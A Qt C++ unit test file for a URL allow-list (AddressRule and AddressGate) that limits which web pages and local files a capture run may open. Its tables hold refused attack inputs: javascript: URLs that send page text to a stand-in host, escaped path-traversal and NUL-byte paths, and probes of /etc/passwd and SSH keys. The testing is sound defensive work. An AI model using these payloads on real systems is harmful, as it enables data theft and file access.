/*
 * Checks which addresses a run may open, by driving AddressRule and AddressGate against a small
 * tree of real files and links in a temporary folder. initTestCase builds that tree once, and the
 * later tests only read it, so a row may rely on a file or link being there, or on its absence.
 * The table tests work in pairs: a _data slot fills rows, and QtTest runs the slot of the same
 * name once per row. The rule, the start and the refusal message are tested as tables, while the
 * gate is tested as one sequence because its answers depend on earlier calls.
 */
#include "core/capture/AddressRule.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

// The folder a run may reach: root/site, with a page in it, one below it, a
// secret beside it, links leading out and a sibling whose name starts alike.
class TestAddressRule : public QObject
{
    Q_OBJECT

    QTemporaryDir m_root;

    // Joins names without checking that they exist, so rows can also name files that were never
    // created.
    QString path(const QString &name) const { return m_root.filePath(name); }
    // Takes a plain file name, not a URL: fromLocalFile treats a percent sign as part of the name.
    // Rows that need escapes such as %2e therefore append them to a finished URL.
    QString fileUrl(const QString &name) const { return QUrl::fromLocalFile(path(name)).toString(); }
    // QVERIFY returns from the function it stands in, so this helper must return void. A failed
    // open is recorded as a failure but ends only this call, and the caller's loop goes on.
    static void write(const QString &file)
    {
        QFile f(file);
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write("<html><body>x</body></html>");
    }

    // How the run under test began. The table carries it as an int, a type that QTest columns know
    // without registration, and rule() casts it back.
    enum class Start
    {
        Web,
        UserFilePage,
        UserLinkedFolder,
        TemplateStart
    };

private Q_SLOTS:
    // If a check fails here, QtTest skips the test functions, so no row is judged against a
    // half-built tree. Folders come before files because opening a file for writing does not
    // create its folder.
    void initTestCase()
    {
        QVERIFY(m_root.isValid());
        // mkpath creates parents too, so "site/listing" also makes "site".
        for (const char *folder : {"site/listing", "site2", "other"})
            QVERIFY(QDir().mkpath(path(QLatin1String(folder))));
        for (const char *file : {"site/results-1.html", "site/results-2.html", "site/listing/a.html",
                                 "site2/results-1.html", "secret.txt", "other/template.html"})
            write(path(QLatin1String(file)));
        // By its name this link lies inside site, but its target is outside, so a check of the
        // path text alone would accept it.
        QVERIFY(QFile::link(path(QStringLiteral("secret.txt")), path(QStringLiteral("site/link-out.html"))));
        // missing.txt is never created, which leaves this link dangling.
        QVERIFY(QFile::link(path(QStringLiteral("missing.txt")), path(QStringLiteral("site/dangling.html"))));
        QVERIFY(QFile::link(path(QStringLiteral("site")), path(QStringLiteral("site-link"))));
        // Despite its name this link leads down, to site/listing, so site/up-link/a.html is really
        // site/listing/a.html and stays inside site.
        QVERIFY(QFile::link(path(QStringLiteral("site/listing")), path(QStringLiteral("site/up-link"))));
    }

    // Each row streams its values in column order: start, address, allowed.
    void rule_data()
    {
        QTest::addColumn<int>("start");
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("allowed");
        const int web = int(Start::Web), user = int(Start::UserFilePage),
                  linked = int(Start::UserLinkedFolder), shipped = int(Start::TemplateStart);
        const QString site = QUrl::fromLocalFile(path(QStringLiteral("site"))).toString();

        // Web pages and the blank page, whatever the run started on.
        QTest::newRow("http") << web << "http://127.0.0.1:9/list?page=2" << true;
        QTest::newRow("https, capitals") << web << "HTTPS://Example.COM/a" << true;
        QTest::newRow("http from a local run") << user << "http://example.com/" << true;
        QTest::newRow("about:blank") << user << "about:blank" << true;
        QTest::newRow("about:srcdoc") << user << "about:srcdoc" << false;
        QTest::newRow("about:config") << web << "about:config" << false;

        // Schemes never allowed, however written.
        QTest::newRow("javascript") << user
                                    << "javascript:location.href='http://h/leak?'+document.body.innerText"
                                    << false;
        QTest::newRow("JavaScript") << user << "JavaScript:alert(1)" << false;
        QTest::newRow("leading blanks") << user << "  \t javascript:alert(1)" << false;
        QTest::newRow("leading controls") << user << QStringLiteral("\x01\x1f javascript:alert(1)") << false;
        // Browsers drop line breaks inside an address, so this one would run as javascript:.
        QTest::newRow("line break inside") << user << "java\nscript:alert(1)" << false;
        QTest::newRow("no-break space") << user << QStringLiteral("\u00a0javascript:alert(1)") << false;
        QTest::newRow("data") << user << "data:text/html,<script>alert(1)</script>" << false;
        QTest::newRow("DATA") << web << "DATA:text/plain;base64,eA==" << false;
        QTest::newRow("blob") << user << "blob:http://127.0.0.1/0f1e" << false;
        QTest::newRow("filesystem") << user << "filesystem:http://127.0.0.1/temporary/a" << false;
        QTest::newRow("view-source") << user << "view-source:http://127.0.0.1/" << false;
        QTest::newRow("chrome") << user << "chrome://settings" << false;
        QTest::newRow("ftp") << user << "ftp://127.0.0.1/a" << false;
        QTest::newRow("websocket") << user << "ws://127.0.0.1/a" << false;
        QTest::newRow("custom scheme") << user << "gleanwell-x:open" << false;

        // Local files: only from a run that started on a local page, only inside its folder.
        QTest::newRow("file from a web run")
            << web << fileUrl(QStringLiteral("site/results-2.html")) << false;
        QTest::newRow("file beside the start")
            << user << fileUrl(QStringLiteral("site/results-2.html")) << true;
        // A path with a leading slash counts as a local file and gets the same answer as its file:
        // URL.
        QTest::newRow("bare path beside the start")
            << user << path(QStringLiteral("site/results-2.html")) << true;
        QTest::newRow("file below the start")
            << user << fileUrl(QStringLiteral("site/listing/a.html")) << true;
        // results-9.html does not exist, yet it is allowed: a missing file is judged by where it
        // would lie.
        QTest::newRow("file not there yet") << user << fileUrl(QStringLiteral("site/results-9.html")) << true;
        QTest::newRow("localhost") << user << "file://localhost" + path(QStringLiteral("site/results-2.html"))
                                   << true;
        // %72 is the letter r, so this is results-2.html.
        QTest::newRow("escaped letters") << user << site + QStringLiteral("/%72esults-2.html") << true;
        // The start's folder without a closing slash is refused, although a folder below it is
        // allowed in the next row.
        QTest::newRow("the folder itself") << user << site << false;
        QTest::newRow("a folder below it") << user << site + QStringLiteral("/listing/") << true;
        QTest::newRow("a file outside") << user << fileUrl(QStringLiteral("secret.txt")) << false;
        QTest::newRow("system file") << user << "file:///etc/passwd" << false;
        QTest::newRow("system path") << user << "/etc/passwd" << false;
        QTest::newRow("climbing out") << user << site + QStringLiteral("/../secret.txt") << false;
        // %2e is a dot, so the path reads site/../secret.txt once decoded.
        QTest::newRow("climbing out, escaped")
            << user << site + QStringLiteral("/%2e%2e/secret.txt") << false;
        // %2f is a slash: decoded, listing/../../secret.txt first leaves listing, then site, and
        // ends at secret.txt in the root.
        QTest::newRow("climbing out, escaped slash")
            << user << site + QStringLiteral("/listing%2f..%2f..%2fsecret.txt") << false;
        // The folder none does not exist, so the climb has to be worked out without help from the
        // file system: the first .. cancels none, the second leaves site.
        QTest::newRow("climbing out of a missing folder")
            << user << site + QStringLiteral("/none/../../secret.txt") << false;
        QTest::newRow("down and up again")
            << user << site + QStringLiteral("/listing/../results-2.html") << true;
        QTest::newRow("backslashes") << user << site + QStringLiteral("/..%5Csecret.txt") << false;
        // %00 decodes to a NUL, where C file functions end a name. The part before it is an
        // allowed page, and the address is still refused.
        QTest::newRow("NUL") << user << site + QStringLiteral("/results-2.html%00.txt") << false;
        QTest::newRow("a link leading out") << user << fileUrl(QStringLiteral("site/link-out.html")) << false;
        // Unlike the missing plain file above, a link whose target is missing is refused.
        QTest::newRow("a link to nothing") << user << fileUrl(QStringLiteral("site/dangling.html")) << false;
        QTest::newRow("a link within") << user << fileUrl(QStringLiteral("site/up-link/a.html")) << true;
        // ".../site2/results-1.html" begins with the text ".../site", so a comparison of prefixes
        // has to include the separator.
        QTest::newRow("a sibling named alike")
            << user << fileUrl(QStringLiteral("site2/results-1.html")) << false;
        QTest::newRow("other letter case") << user << fileUrl(QStringLiteral("SITE/results-2.html")) << false;
        // The same path is allowed with localhost or no host, so the foreign host alone decides
        // here.
        QTest::newRow("network share")
            << user << "file://fileserver" + path(QStringLiteral("site/results-2.html")) << false;
        // A bare name is a web host to the browser, not a file.
        QTest::newRow("bare name") << user << "results-2.html" << true;
        QTest::newRow("FILE in capitals")
            << user << "FILE://" + path(QStringLiteral("site/results-2.html")) << true;
        // A start reached through a linked folder: its real folder counts, by either name.
        QTest::newRow("linked start, real name")
            << linked << fileUrl(QStringLiteral("site/results-2.html")) << true;
        QTest::newRow("linked start, linked name")
            << linked << fileUrl(QStringLiteral("site-link/results-2.html")) << true;
        QTest::newRow("linked start, outside") << linked << fileUrl(QStringLiteral("secret.txt")) << false;
        // A template's start inside its folder: the start page's own folder, not the template's.
        QTest::newRow("shipped site") << shipped << fileUrl(QStringLiteral("site/listing/a.html")) << true;
        // The template's folder is the whole root in this case, so other/template.html lies inside
        // it but outside site, the start page's folder.
        QTest::newRow("beside the shipped site")
            << shipped << fileUrl(QStringLiteral("other/template.html")) << false;
    }

    void rule()
    {
        QFETCH(int, start);
        QFETCH(QString, address);
        QFETCH(bool, allowed);
        // The factories can yield no rule for a start they refuse, hence the optional and the
        // check before it is dereferenced.
        std::optional<AddressRule> rule;
        switch (Start(start)) {
        case Start::Web:
            rule = AddressRule::userOpened(QUrl(QStringLiteral("http://127.0.0.1/list")));
            break;
        case Start::UserFilePage:
            rule = AddressRule::userOpened(QUrl::fromLocalFile(path(QStringLiteral("site/results-1.html"))));
            break;
        case Start::UserLinkedFolder:
            rule = AddressRule::userOpened(
                QUrl::fromLocalFile(path(QStringLiteral("site-link/results-1.html"))));
            break;
        case Start::TemplateStart:
            rule = AddressRule::templateStart(
                QUrl::fromLocalFile(path(QStringLiteral("site/results-1.html"))), m_root.path());
            break;
        }
        QVERIFY(rule);
        QCOMPARE(rule->allows(address), allowed);
    }

    // Where a run may start: a page the user chose, or a template's start inside the template's folder.
    void start_data()
    {
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("userMay");
        QTest::addColumn<bool>("templateMay");
        QTest::newRow("http") << "http://127.0.0.1/" << true << true;
        QTest::newRow("blank") << "about:blank" << true << true;
        QTest::newRow("page in the template's folder")
            << fileUrl(QStringLiteral("site/results-1.html")) << true << true;
        // The template's folder is site in this table. A user may open a page outside it, a
        // template may not start there.
        QTest::newRow("file outside the template's folder")
            << fileUrl(QStringLiteral("secret.txt")) << true << false;
        QTest::newRow("system file") << "file:///etc/passwd" << true << false;
        QTest::newRow("climbing out of it")
            << fileUrl(QStringLiteral("site")) + QStringLiteral("/../secret.txt") << true << false;
        QTest::newRow("a link out of it") << fileUrl(QStringLiteral("site/link-out.html")) << true << false;
        QTest::newRow("network share") << "file://fileserver/share/a.html" << false << false;
        QTest::newRow("javascript") << "javascript:alert(1)" << false << false;
        QTest::newRow("data") << "data:text/html,x" << false << false;
        QTest::newRow("custom") << "x-app:y" << false << false;
    }

    void start()
    {
        QFETCH(QString, address);
        QFETCH(bool, userMay);
        QFETCH(bool, templateMay);
        // Both factories get the same interpreted URL, so where the two columns differ, only the
        // kind of start accounts for it.
        const QUrl url = AddressRule::interpret(address);
        QCOMPARE(AddressRule::userOpened(url).has_value(), userMay);
        QCOMPARE(AddressRule::templateStart(url, path(QStringLiteral("site"))).has_value(), templateMay);
    }

    // The message names the page and the scheme only: nothing after it, where a secret may be.
    void refusal_data()
    {
        QTest::addColumn<QString>("address");
        QTest::addColumn<QString>("message");
        // The leading blank is gone and the scheme is in small letters in the message, with an
        // ellipsis for the rest.
        QTest::newRow("javascript") << " JavaScript:location.href='http://h/?key='+secret"
                                    << QStringLiteral("page 3: the address javascript:\u2026 is not allowed");
        QTest::newRow("file") << "file:///home/user/.ssh/id_rsa"
                              << QStringLiteral("page 3: the address file:\u2026 is not allowed");
        QTest::newRow("data") << "data:text/plain,secret"
                              << QStringLiteral("page 3: the address data:\u2026 is not allowed");
    }

    void refusal()
    {
        QFETCH(QString, address);
        QFETCH(QString, message);
        QCOMPARE(AddressRule::refusal(3, address), message);
    }

    // The gate lets the allowed through, keeps the first refused until the run takes it.
    void gate()
    {
        // With no rule set, the gate admits a web page but refuses a local file.
        AddressGate gate;
        QVERIFY(gate.admit(QStringLiteral("http://127.0.0.1/a")));
        QVERIFY(!gate.admit(fileUrl(QStringLiteral("site/results-2.html"))));
        // This second refusal must not replace the first, which is the one taken below.
        QVERIFY(!gate.admit(QStringLiteral("javascript:alert(1)")));
        QCOMPARE(gate.takeRefused(), fileUrl(QStringLiteral("site/results-2.html")));
        // Taking empties the gate: the javascript address was not queued behind the first.
        QCOMPARE(gate.takeRefused(), QString());
        gate.setRule(
            *AddressRule::userOpened(QUrl::fromLocalFile(path(QStringLiteral("site/results-1.html")))));
        // The very address refused above now passes, because the rule starts from a page in the
        // same folder.
        QVERIFY(gate.admit(fileUrl(QStringLiteral("site/results-2.html"))));
        QCOMPARE(gate.takeRefused(), QString());
    }
};

// The tests need no window, so a core application is enough. The moc file is included below
// because the Q_OBJECT class is defined in a .cpp file.
QTEST_GUILESS_MAIN(TestAddressRule)
#include "tst_addressrule.moc"
